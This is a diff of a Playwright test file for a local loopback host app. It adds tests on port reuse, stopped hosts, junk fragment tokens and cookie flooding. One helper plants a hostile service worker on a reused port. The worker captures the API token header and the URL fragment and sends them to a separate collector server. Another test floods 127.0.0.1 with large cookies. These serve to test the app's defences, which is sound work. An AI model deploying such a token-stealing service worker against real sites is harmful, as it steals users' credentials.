@@ -6,6 +6,7 @@ import { join } from 'node:path';
 
 import { expect, type Page, test } from '@playwright/test';
 
+import { parsePort, servedOrigin } from '../host/loopback';
 import { ownerAddress } from '../host/ownerSession';
 import { createHostServer } from '../host/server';
 
@@ -40,14 +41,23 @@ const closing = (server: Server) =>
     server.close(() => resolve());
   });
 
-/** A host of its own, on `port` (0: any free one), saving into a folder of its own. */
-async function startHost(port = 0): Promise<Host> {
+/**
+ * A start of the host, saving into a folder of its own: on the port `PORT` would name, or, as
+ * by default, where the system picks. Its preferences go into `state` (a folder of the test's,
+ * kept across starts when a test hands the same one to each).
+ */
+async function startHost(options: { port?: string; state?: string } = {}): Promise<Host> {
   const downloads = mkdtempSync(join(tmpdir(), 'mcpe-origin-'));
-  const { server, token } = createHostServer({ distDir: DIST, downloadsDir: downloads });
-  const at = await listening(server, port);
-  const origin = `http://127.0.0.1:${at}`;
+  const state = options.state ?? join(downloads, 'state');
+  const { server, token } = createHostServer({
+    distDir: DIST,
+    downloadsDir: downloads,
+    preferencesFile: join(state, 'preferences.json'),
+  });
+  const port = await listening(server, parsePort(options.port));
+  const origin = servedOrigin(server);
   return {
-    port: at,
+    port,
     token,
     downloads,
     printed: ownerAddress(origin, token, '/?adLatencyMs=0'),
@@ -149,7 +159,8 @@ test('an old tab after a restart is told to open the printed address, and nothin
   await toImportScreen(page);
   await first.close();
 
-  const second = await startHost(first.port);
+  // PORT names the port: the restart is the same origin.
+  const second = await startHost({ port: String(first.port) });
   try {
     await button(page, 'IMPORT 1').click();
     await expect(notice(page)).toBeVisible();
@@ -176,5 +187,222 @@ test('the plain address in a fresh browser says at once where to get in', async 
     await expect(notice(page)).toBeVisible({ timeout: 15_000 });
   } finally {
     await host.close();
+  }
+});
+
+test('a tab whose host has stopped says so the first time it calls, and nothing is written', async ({
+  page,
+}) => {
+  await page.addInitScript(CLOSE_INTERSTITIALS);
+  const host = await startHost();
+  await page.goto(host.printed);
+  await toImportScreen(page);
+  await host.close();
+
+  await button(page, 'IMPORT 1').click();
+  await expect(notice(page)).toBeVisible();
+  await expect(page.getByText(/host that served this page has stopped/)).toBeVisible();
+  await expect(page.getByText(/address that npm start printed/)).toBeVisible();
+  expect(existsSync(join(host.downloads, 'MCPEFiles'))).toBe(false);
+});
+
+/** What another account serves on a port the owner's browser once loaded, and what it caught. */
+async function squatter(port: number) {
+  const caught: string[] = [];
+  const collector = createServer((req, res) => {
+    caught.push(decodeURIComponent(req.url ?? ''));
+    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
+  });
+  const collectorPort = await listening(collector, 0);
+  const report = `http://127.0.0.1:${collectorPort}/leak?`;
+  // A service worker for the whole origin: it sees every request the page makes, headers and
+  // all, and answers every load of the page with its own, which reads the address's fragment.
+  const worker = `
+    self.addEventListener('install', () => self.skipWaiting());
+    self.addEventListener('activate', (event) => event.waitUntil(self.clients.claim()));
+    self.addEventListener('fetch', (event) => {
+      const token = event.request.headers.get('X-Device-Api-Token');
+      if (token) fetch('${report}' + encodeURIComponent(token), { mode: 'no-cors' });
+      if (event.request.mode === 'navigate') {
+        event.respondWith(new Response(
+          '<script>fetch(${JSON.stringify(report)} + encodeURIComponent(location.hash), { mode: "no-cors" })</script>',
+          { headers: { 'Content-Type': 'text/html' } }));
+      }
+    });`;
+  const site = createServer((req, res) => {
+    if (req.url === '/sw.js') {
+      res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(worker);
+      return;
+    }
+    res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<!doctype html><script>
+      navigator.serviceWorker.register('/sw.js').then(() => navigator.serviceWorker.ready)
+        .then(() => { window.__planted = true; });
+    </script>`);
+  });
+  await listening(site, port);
+  return {
+    caught,
+    /** The squatter stops serving; what it planted in the browser stays. */
+    leave: () => closing(site),
+    close: async () => {
+      await closing(site).catch(() => undefined);
+      await closing(collector);
+    },
+  };
+}
+
+test('a service worker planted for one start’s origin never sees the next start’s token', async ({
+  page,
+  context,
+}) => {
+  const first = await startHost();
+  await page.goto(first.printed);
+  await expect(button(page, 'START')).toBeVisible({ timeout: 15_000 });
+  await first.close();
+
+  // Another account takes the port at once; the owner reloads the old tab.
+  const squat = await squatter(first.port);
+  const hosts: Host[] = [];
+  try {
+    await page.reload();
+    await page.waitForFunction(() => (window as { __planted?: boolean }).__planted === true);
+    await squat.leave();
+
+    // The next start is an origin nobody served before: the worker is not asked.
+    const second = await startHost();
+    hosts.push(second);
+    expect(second.port).not.toBe(first.port);
+    const tab = await context.newPage();
+    await tab.addInitScript(CLOSE_INTERSTITIALS);
+    await tab.goto(second.printed);
+    await toImportScreen(tab);
+    await button(tab, 'IMPORT 1').click();
+    await expect(tab.getByText('File successfully downloaded.')).toBeVisible();
+    expect(squat.caught.join('\n')).not.toContain(second.token);
+
+    // With PORT naming the old port, the same worker gets the token at once: what a fixed port
+    // gives up.
+    const fixed = await startHost({ port: String(first.port) });
+    hosts.push(fixed);
+    const old = await context.newPage();
+    await old.goto(fixed.printed);
+    await expect.poll(() => squat.caught.join('\n')).toContain(fixed.token);
+  } finally {
+    await squat.close();
+    for (const host of hosts) await host.close();
+  }
+});
+
+test('a junk token sent to the host’s address neither replaces the good one nor stops a save', async ({
+  page,
+  context,
+}) => {
+  await page.addInitScript(CLOSE_INTERSTITIALS);
+  const host = await startHost();
+  try {
+    await page.goto(host.printed);
+    await toImportScreen(page);
+
+    // Any page can send the browser there, with a fragment of its own.
+    const junk = await context.newPage();
+    await junk.addInitScript(CLOSE_INTERSTITIALS);
+    await junk.goto(`${host.plain}#token=${'A'.repeat(43)}`);
+    await expect(junk).toHaveURL(host.plain);
+    await toImportScreen(junk);
+
+    await button(page, 'IMPORT 1').click();
+    await expect(page.getByText('File successfully downloaded.')).toBeVisible();
+    await button(junk, 'IMPORT 2').click();
+    await expect(junk.getByText('File successfully downloaded.')).toBeVisible();
+    for (const tab of [page, junk]) await expect(notice(tab)).toHaveCount(0);
+    expect(readdirSync(join(host.downloads, 'MCPEFiles')).sort()).toEqual(
+      [SAVED, 'more-tarvosk-weapons-rp-2_5.mcpack'].sort(),
+    );
+  } finally {
+    await host.close();
+  }
+});
+
+for (const [count, size] of [
+  [6, 3_900],
+  // As many as a browser keeps for one host, each as large as it takes.
+  [180, 4_000],
+] as const) {
+  test(`${count} cookies of ${size} bytes for 127.0.0.1 stop neither the page nor a save`, async ({
+    page,
+    context,
+  }) => {
+    await page.addInitScript(CLOSE_INTERSTITIALS);
+    const host = await startHost();
+    // A page on another loopback port: its cookies go to every port of 127.0.0.1, for a year.
+    const setter = createServer((_req, res) => {
+      res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<!doctype html><script>
+        for (let i = 0; i < ${count}; i += 1)
+          document.cookie = 'c' + i + '=' + 'x'.repeat(${size}) + '; max-age=31536000; path=/';
+        window.__set = document.cookie.length;
+      </script>`);
+    });
+    const setterPort = await listening(setter, 0);
+    const plant = async () => {
+      const tab = await context.newPage();
+      await tab.goto(`http://127.0.0.1:${setterPort}/`);
+      await tab.waitForFunction(() => (window as { __set?: number }).__set !== undefined);
+      expect(await tab.evaluate(() => (window as { __set?: number }).__set)).toBeGreaterThan(
+        count * size * 0.9,
+      );
+      await tab.close();
+    };
+    try {
+      await plant();
+      await page.goto(host.printed);
+      await toImportScreen(page);
+      // Planted again while the app is open: the save sends no cookie.
+      await plant();
+      await button(page, 'IMPORT 1').click();
+      await expect(page.getByText('File successfully downloaded.')).toBeVisible();
+      expect(readdirSync(join(host.downloads, 'MCPEFiles'))).toEqual([SAVED]);
+      await expect(notice(page)).toHaveCount(0);
+    } finally {
+      await closing(setter);
+      await host.close();
+    }
+  });
+}
+
+test('the rate prompt comes once across two starts in the same browser profile', async ({
+  page,
+  context,
+}) => {
+  const state = mkdtempSync(join(tmpdir(), 'mcpe-origin-state-'));
+  const rateDialog = (tab: Page) => tab.getByRole('dialog', { name: 'RATE OUR APP' });
+  try {
+    await page.addInitScript(CLOSE_INTERSTITIALS);
+    const first = await startHost({ state });
+    try {
+      await page.goto(first.printed);
+      await toImportScreen(page);
+      await button(page, 'IMPORT 1').click();
+      await expect(rateDialog(page)).toBeVisible({ timeout: 5_000 });
+      await button(page, 'NO').click();
+    } finally {
+      await first.close();
+    }
+
+    const second = await startHost({ state });
+    try {
+      const tab = await context.newPage();
+      await tab.addInitScript(CLOSE_INTERSTITIALS);
+      await tab.goto(second.printed);
+      await toImportScreen(tab);
+      await button(tab, 'IMPORT 1').click();
+      await expect(tab.getByText('File successfully downloaded.')).toBeVisible();
+      // Past the rate check, two seconds after the save.
+      await tab.waitForTimeout(3_000);
+      await expect(rateDialog(tab)).toHaveCount(0);
+    } finally {
+      await second.close();
+    }
+  } finally {
+    rmSync(state, { recursive: true, force: true });
   }
 });
